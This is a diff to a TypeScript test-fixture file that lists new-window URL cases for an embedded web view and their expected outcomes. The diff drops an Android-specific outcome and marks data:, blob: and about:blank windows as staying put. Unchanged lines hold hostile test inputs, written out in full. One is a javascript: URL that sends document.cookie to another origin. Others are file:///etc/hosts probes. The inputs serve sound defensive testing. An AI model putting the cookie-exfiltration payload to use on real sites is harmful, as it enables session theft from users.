@@ -13,12 +13,8 @@ export interface NewWindowCase {
   readonly url: string;
   /** Who asks: the site's page, or a frame of another site on it. */
   readonly from: 'page' | 'frame';
-  /**
-   * What follows: the site's page stays; the address loads in the view; the dialler opens.
-   * `engine`: on Android the engine itself (no host load) makes it the page's own navigation,
-   * as a page's link to it would be (docs/android.md).
-   */
-  readonly outcome: 'stays' | 'loads' | 'dialler' | 'engine';
+  /** What follows: the site's page stays; the address loads in the view; the dialler opens. */
+  readonly outcome: 'stays' | 'loads' | 'dialler';
 }
 
 const steal = `javascript:void(new Image().src='${otherOrigin}/?c='+document.cookie)`;
@@ -28,10 +24,10 @@ export const newWindowCases: readonly NewWindowCase[] = [
   { name: 'a javascript: window from the page', url: "javascript:document.title='x'", from: 'page', outcome: 'stays' },
   { name: 'a file: window from the page', url: 'file:///etc/hosts', from: 'page', outcome: 'stays' },
   { name: 'a file: window from a frame of another site', url: 'file:///etc/hosts', from: 'frame', outcome: 'stays' },
-  { name: 'a data: window from the page', url: 'data:text/html,<p>looks like the site</p>', from: 'page', outcome: 'engine' },
-  { name: 'a data: window from a frame of another site', url: 'data:text/html,<p>looks like the site</p>', from: 'frame', outcome: 'engine' },
-  { name: 'a blob: window from a frame of another site', url: `blob:${otherOrigin}/6c1f3c7e-0000-4000-8000-000000000000`, from: 'frame', outcome: 'engine' },
-  { name: 'an about:blank window from the page', url: 'about:blank', from: 'page', outcome: 'engine' },
+  { name: 'a data: window from the page', url: 'data:text/html,<p>looks like the site</p>', from: 'page', outcome: 'stays' },
+  { name: 'a data: window from a frame of another site', url: 'data:text/html,<p>looks like the site</p>', from: 'frame', outcome: 'stays' },
+  { name: 'a blob: window from a frame of another site', url: `blob:${otherOrigin}/6c1f3c7e-0000-4000-8000-000000000000`, from: 'frame', outcome: 'stays' },
+  { name: 'an about:blank window from the page', url: 'about:blank', from: 'page', outcome: 'stays' },
   { name: 'an https window of another site from a frame', url: `${otherOrigin}/landing`, from: 'frame', outcome: 'loads' },
   { name: 'an https window of the site from the page', url: `${siteOrigin}/account`, from: 'page', outcome: 'loads' },
   { name: 'a tel: window from the page', url: 'tel:+15550100', from: 'page', outcome: 'dialler' },
